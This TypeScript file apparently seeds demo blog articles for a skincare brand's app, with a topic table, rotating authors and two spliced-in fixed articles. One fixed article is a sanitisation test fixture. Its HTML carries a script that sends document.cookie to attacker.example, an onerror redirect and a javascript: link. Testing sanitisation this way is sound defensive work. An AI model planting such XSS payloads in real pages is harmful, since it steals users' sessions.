/**
 * Builds the demo blog articles as plain records, in a fixed order. Most news articles come from a
 * compact topic table, with author and picture chosen by position, while two fixed articles bring
 * their own HTML and are spliced in afterwards. The articles of a second blog follow at the end.
 * Since position decides these details, reordering the topics changes more than the order of the
 * list.
 */
export interface ArticleSeed {
  blog: string;
  title: string;
  author: string;
  tags: string;
  paragraphs: string[];
  /** false for an article published without a picture */
  picture: boolean;
  /** The article's own HTML, in place of the one made from its paragraphs. */
  bodyHtml?: string;
}

/** A long read with pictures, a list and a link: what the article screen's rich text has to draw. */
const routineGuide: ArticleSeed = {
  blog: 'News',
  title: 'A picture guide to your night routine',
  author: 'aditi sharma',
  tags: 'routine',
  paragraphs: ['Five steps, one picture each.'],
  picture: true,
  bodyHtml:
    '<h2>Five steps, one picture each</h2><p>Night is when skin repairs itself. Give it what it needs.</p>' +
    '<img src="/images/article/night-routine-1.png" alt="A cleanser and a toner on a shelf" width="800" height="440">' +
    '<ol><li>Cleanse with a balm, then a gentle face wash.</li><li>Tone to rebalance.</li><li>Apply a retinol or niacinamide serum.</li><li>Seal in with a ceramide moisturiser.</li><li>Finish with a lip balm.</li></ol>' +
    '<img src="/images/article/night-routine-2.png" alt="A serum and a moisturiser side by side" width="800" height="440">' +
    '<p>More in our <a href="https://zivra-demo.test/pages/faqs">FAQs</a>.</p>',
};

/**
 * An article whose HTML tries to run code: a script, an event handler and a javascript: link.
 * The server cleans it as it is stored and served; none of it may run in the app.
 */
const hostileArticle: ArticleSeed = {
  blog: 'News',
  title: 'Ingredient spotlight: hyaluronic acid',
  author: 'Team Zivra',
  tags: 'ingredients',
  paragraphs: ['Hyaluronic acid holds up to a thousand times its weight in water.'],
  picture: true,
  bodyHtml:
    '<p>Hyaluronic acid holds up to a thousand times its weight in water.</p>' +
    '<script>fetch("https://attacker.example/steal?c=" + document.cookie); alert("script ran")</script>' +
    '<img src="/images/article/missing.png" onerror="alert(\'onerror ran\'); location.href=\'https://attacker.example/\'" alt="Serum drops">' +
    '<p><a href="javascript:alert(\'link ran\')">Tap for a free sample</a></p>' +
    '<p>Apply it on damp skin and follow with a moisturiser.</p>',
};

/**
 * Each tuple is title, lead sentence, tag, all strings, so swapped members still compile. A topic
 * inserted near the top shifts the author of every later one and moves the missing picture to
 * another article.
 */
const topics: [string, string, string][] = [
  [
    'How to build a morning skincare routine',
    'Cleanse, treat, moisturise, protect: the four steps that matter.',
    'routine',
  ],
  [
    'Vitamin C: everything you need to know',
    'Why this antioxidant brightens, and how to keep it stable.',
    'ingredients',
  ],
  [
    'Sunscreen myths we need to stop believing',
    'No, you do not skip SPF on cloudy days.',
    'sun care',
  ],
  ['Niacinamide and your pores', 'What a 10% serum can and cannot do.', 'ingredients'],
  [
    'Monsoon skincare: staying fresh in the humidity',
    'Lighter textures and gentle exfoliation for the rains.',
    'seasonal',
  ],
  ['Retinol for beginners', 'Start low, go slow, and never forget sunscreen.', 'ingredients'],
  ['The right way to double cleanse', 'Balm first, then a gentle face wash.', 'routine'],
  ['Winter skin rescue', 'Ceramides, occlusives and a humidifier.', 'seasonal'],
  ['Under-eye care that actually works', 'Caffeine, peptides and sleep.', 'eye care'],
  ['Behind the scenes at our lab', 'How a Zivra product goes from idea to shelf.', 'brand'],
  [
    'Layering serums without pilling',
    'Thin to thick, and wait thirty seconds between layers.',
    'routine',
  ],
  ['Body care is skincare too', 'Exfoliate, moisturise and protect below the neck.', 'body'],
  [
    'What your skin type really means',
    'Oily, dry, combination or sensitive: a quick guide.',
    'basics',
  ],
  [
    'Five ingredients from the Indian kitchen',
    'Turmeric, besan, honey, rice water and multani mitti.',
    'ingredients',
  ],
  ['How to patch test a new product', 'Forty-eight hours that can save your skin.', 'basics'],
  ['Lip care for every season', 'Scrub, balm and SPF.', 'lips'],
  ['Bridal skincare countdown', 'A twelve-week plan for your big day.', 'routine'],
  ['Our guide to gifting skincare', 'Kits for every budget and every skin.', 'gifting'],
  ['Why we went fragrance free', 'Fewer irritants, happier skin.', 'brand'],
  [
    'The complete, no-nonsense, dermatologist-reviewed guide to choosing a sunscreen for oily, acne-prone, sensitive and combination skin in hot and humid Indian summers, with answers to every question',
    'A long read for the sunscreen-curious.',
    'sun care',
  ],
];
/**
 * Assigned in rotation by topic index: i = 5 gives 5 % 4 = 1, the second name. Adding or removing
 * a name reshuffles the authors of nearly all topics.
 */
const authors = ['Dr. Kavya Rao', 'Team Zivra', 'meera iyer', 'Aditi Sharma'];

/**
 * The two fixed articles spell this name out themselves, so a change here must be made there too,
 * or they end up in a separate blog.
 */
export const newsBlog = 'News';

/**
 * Returns a new array on each call, but the two fixed articles are the same objects every time, so
 * a caller that changed one would change it for later calls as well.
 */
export function articleSeeds(): ArticleSeed[] {
  // The mapping runs before the splice, so i is the position in topics and not in the final list.
  // The lead opens the paragraphs, followed by two sentences shared by all topics. Only i = 4, the
  // monsoon article, goes without a picture.
  const news: ArticleSeed[] = topics.map(([title, lead, tag], i) => ({
    blog: newsBlog,
    title,
    author: authors[i % authors.length],
    tags: tag,
    paragraphs: [
      lead,
      'Our experts break it down step by step, with the products that fit each skin type.',
      'Have a question? Write to us and we will answer it in a future post.',
    ],
    picture: i !== 4,
  }));
  // These differ from one another by title alone. They are kept out of the news array so that the
  // splice position counts news articles only.
  const school = ['Skin School: acids 101', 'Skin School: reading an ingredient list'].map(
    (title) => ({
      blog: 'Skin School',
      title,
      author: 'Team Zivra',
      tags: 'basics',
      paragraphs: ['A short lesson from our skin school.'],
      picture: true,
    }),
  );
  // On the blog's third page, newest first.
  news.splice(12, 0, routineGuide, hostileArticle);
  // After the splice the two fixed articles sit at indexes 12 and 13, and the topic that was at 12
  // has moved to 14. With 20 topics that makes 22 news articles, so the second blog starts at
  // index 22.
  return [...news, ...school];
}
